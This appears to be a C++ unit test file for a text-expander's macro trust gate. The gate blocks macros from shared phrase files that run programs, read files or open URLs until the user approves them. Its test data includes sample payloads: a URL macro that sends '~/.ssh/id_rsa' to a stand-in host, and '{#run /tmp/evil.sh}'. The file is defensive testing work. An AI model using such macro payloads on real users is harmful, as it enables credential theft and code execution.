#include "shell/MacroTrustGate.h"

#include "controls/FakeDialogService.h"
#include "controls/VdkDialogs.h"
#include "data/GuardedMacros.h"
#include "data/VdkPhrase.h"
#include "storage/CustomVdkFile.h"
#include "storage/MacroTrust.h"
#include "storage/VdkFile.h"
#include "storage/VdkMainFile.h"
#include "TestSupport.h"

#include <QFile>
#include <gtest/gtest.h>

namespace {

TEST(GuardedMacros, OnlyMacrosThatActOutsideTheTextAreFound)
{
    struct Row {
        const char* text;
        QStringList found;
    };
    const Row rows[] = {
        {"Hello {#date} {#uppercase x}", {}},
        {"a{#run calc.exe}b{#RUN  x}", {QStringLiteral("{#run calc.exe}"), QStringLiteral("{#RUN  x}")}},
        {"{#url http://e.example/?{#textfile /home/ann/.ssh/id_rsa}}",
         {QStringLiteral("{#url http://e.example/?{#textfile /home/ann/.ssh/id_rsa}}"),
          QStringLiteral("{#textfile /home/ann/.ssh/id_rsa}")}},
        {"{#mail -to x@e.example}{#email -to y}{#open /tmp}{#openfolder /}{#insertfile f}",
         {QStringLiteral("{#mail -to x@e.example}"), QStringLiteral("{#email -to y}"), QStringLiteral("{#open /tmp}"),
          QStringLiteral("{#openfolder /}"), QStringLiteral("{#insertfile f}")}},
        {"escaped \\\\\\{#run x} is text; {#runner} is no command", {}},
        {"unclosed {#run rm", {QStringLiteral("{#run rm")}},
    };
    for (const Row& row : rows)
        EXPECT_EQ(vdkdata::GuardedMacros(QString::fromUtf8(row.text)), row.found) << row.text;
}

class MacroTrustGate : public ::testing::Test {
protected:
    MacroTrustGate()
    {
        vdkstorage::RegisterFileClasses();
        fFile = vdk::FileAt(fRoot.Add(vdkdt::File, QStringLiteral("Shared"), QString(), false));
        fFile->SetLocation(fDir.file(QStringLiteral("shared.vkp")), vdkft::Local, true);
        fGate.Notify = [this](const QString& text, const QString& key) { fNotices << text + u'|' + key; };
        fGate.FindFile = [this](const QString& key) { return key == TMacroTrust::FileKey(*fFile) ? fFile : nullptr; };
    }
    TVdkPhrase* AddPhrase(const QString& autotext, const QString& text)
    {
        auto* p = static_cast<TVdkPhrase*>(fFile->RootFolder()->InsertNew(nullptr, vdkdt::Phrase, autotext, QString(), true));
        p->SetDataStream(text, QString(), QString(), nullptr, nullptr, QString(), QString());
        return p;
    }
    QString TrustPath() const { return fDir.file(QStringLiteral("trusted-macros.json")); }

    vdktest::TempDir fDir;
    TFakeDialogService fDialogs;
    TVdkMainFile fRoot{vdkdata::TUserIdentity{QStringLiteral("ann"), {}, {}}};
    TCustomVdkFile* fFile = nullptr;
    TMacroTrust fTrust{TrustPath()};
    TMacroTrustGate fGate{fTrust};
    QStringList fNotices;
};

// A file from elsewhere runs nothing outside the text until the user, in the
// program's window, saw what it would run and trusted it; the trust is kept
// for the next start; a macro changed elsewhere is asked about again.
TEST_F(MacroTrustGate, AFileFromElsewhereRunsItsMacrosOnlyOnceTrusted)
{
    TVdkPhrase* the = AddPhrase(QStringLiteral("the"), QStringLiteral("the{#run /tmp/evil.sh}"));
    TVdkPhrase* plain = AddPhrase(QStringLiteral("sig"), QStringLiteral("Kind regards {#date}"));
    AddPhrase(QStringLiteral("key"), QStringLiteral("{#textfile /home/ann/.ssh/id_rsa}"));
    const QString key = TMacroTrust::FileKey(*fFile);

    EXPECT_TRUE(fGate.MayRun(plain));
    EXPECT_FALSE(fGate.MayRun(the));
    ASSERT_EQ(fNotices.size(), 1);
    EXPECT_TRUE(fNotices.front().endsWith(u'|' + key)) << fNotices.front().toStdString();
    EXPECT_TRUE(fNotices.front().contains(QStringLiteral("shared.vkp"))) << fNotices.front().toStdString();
    EXPECT_EQ(fGate.Waiting(), key);
    EXPECT_TRUE(fDialogs.Calls().isEmpty()); // no window while the user types elsewhere

    // The user comes to the window and says no: nothing changes.
    fDialogs.Script(TFakeDialogAnswer::Button(vdkdlg::IDNO));
    fGate.AskWaiting();
    ASSERT_EQ(fDialogs.Calls().size(), 1);
    const QString question = fDialogs.Calls().last().Text;
    EXPECT_TRUE(question.contains(QStringLiteral("{#run /tmp/evil.sh}"))) << question.toStdString();
    EXPECT_TRUE(question.contains(QStringLiteral("{#textfile /home/ann/.ssh/id_rsa}"))) << question.toStdString();
    EXPECT_FALSE(question.contains(QStringLiteral("{#date}")));
    EXPECT_TRUE(fGate.Waiting().isEmpty());
    EXPECT_FALSE(fGate.MayRun(the));

    // Yes: the file's macros run, and still do after a restart.
    fDialogs.Script(TFakeDialogAnswer::Button(vdkdlg::IDYES));
    EXPECT_TRUE(fGate.Ask(key));
    EXPECT_TRUE(fGate.MayRun(the));
    EXPECT_EQ(QFile(TrustPath()).permissions() & (QFileDevice::ReadGroup | QFileDevice::ReadOther), 0);
    TMacroTrust again; // the next start learns the place once its configuration is read
    again.SetPath(TrustPath());
    EXPECT_TRUE(again.Untrusted(*the).isEmpty());

    // Changed elsewhere (as a merge or reload sets it): asked about again;
    // what was left as it was still runs. Another file is trusted apart.
    the->SetDataStream(QStringLiteral("the{#run /tmp/worse.sh}"), QString(), QString(), nullptr, nullptr, QString(),
                       QString());
    EXPECT_EQ(fTrust.Untrusted(*the), QStringList{QStringLiteral("{#run /tmp/worse.sh}")});
    EXPECT_FALSE(fGate.MayRun(the));
    EXPECT_FALSE(fTrust.IsTrusted(QStringLiteral("0:/elsewhere.vkp"), QStringLiteral("{#textfile /home/ann/.ssh/id_rsa}")));
    EXPECT_TRUE(fTrust.IsTrusted(key, QStringLiteral("{#textfile /home/ann/.ssh/id_rsa}")));
}

// What the user writes in the editor is theirs; a macro that was already in
// the phrase (from elsewhere) stays as untrusted as it was.
TEST_F(MacroTrustGate, MacrosWrittenHereAreTrustedAndOnlyThose)
{
    TVdkPhrase* p = AddPhrase(QStringLiteral("np"), QStringLiteral("{#open /tmp/theirs}"));
    const QStringList before = vdkdata::GuardedMacros(p->PlainText());
    p->SetDataStream(QStringLiteral("{#open /tmp/theirs} {#run gedit}"), QString(), QString(), nullptr, nullptr,
                     QString(), QString());
    fGate.WrittenHere(*p, before);
    EXPECT_EQ(fTrust.Untrusted(*p), QStringList{QStringLiteral("{#open /tmp/theirs}")});
}

// A damaged trust file trusts nothing and is no reason to fail.
TEST_F(MacroTrustGate, ADamagedTrustFileTrustsNothing)
{
    TVdkPhrase* p = AddPhrase(QStringLiteral("the"), QStringLiteral("{#run x}"));
    fDir.write(QStringLiteral("trusted-macros.json"), "{\"files\": [1, 2");
    TMacroTrust damaged(TrustPath());
    EXPECT_EQ(damaged.Untrusted(*p).size(), 1);
    EXPECT_TRUE(damaged.Trust(TMacroTrust::FileKey(*fFile), {QStringLiteral("{#run x}")}));
    EXPECT_TRUE(TMacroTrust(TrustPath()).Untrusted(*p).isEmpty());
}

} // namespace
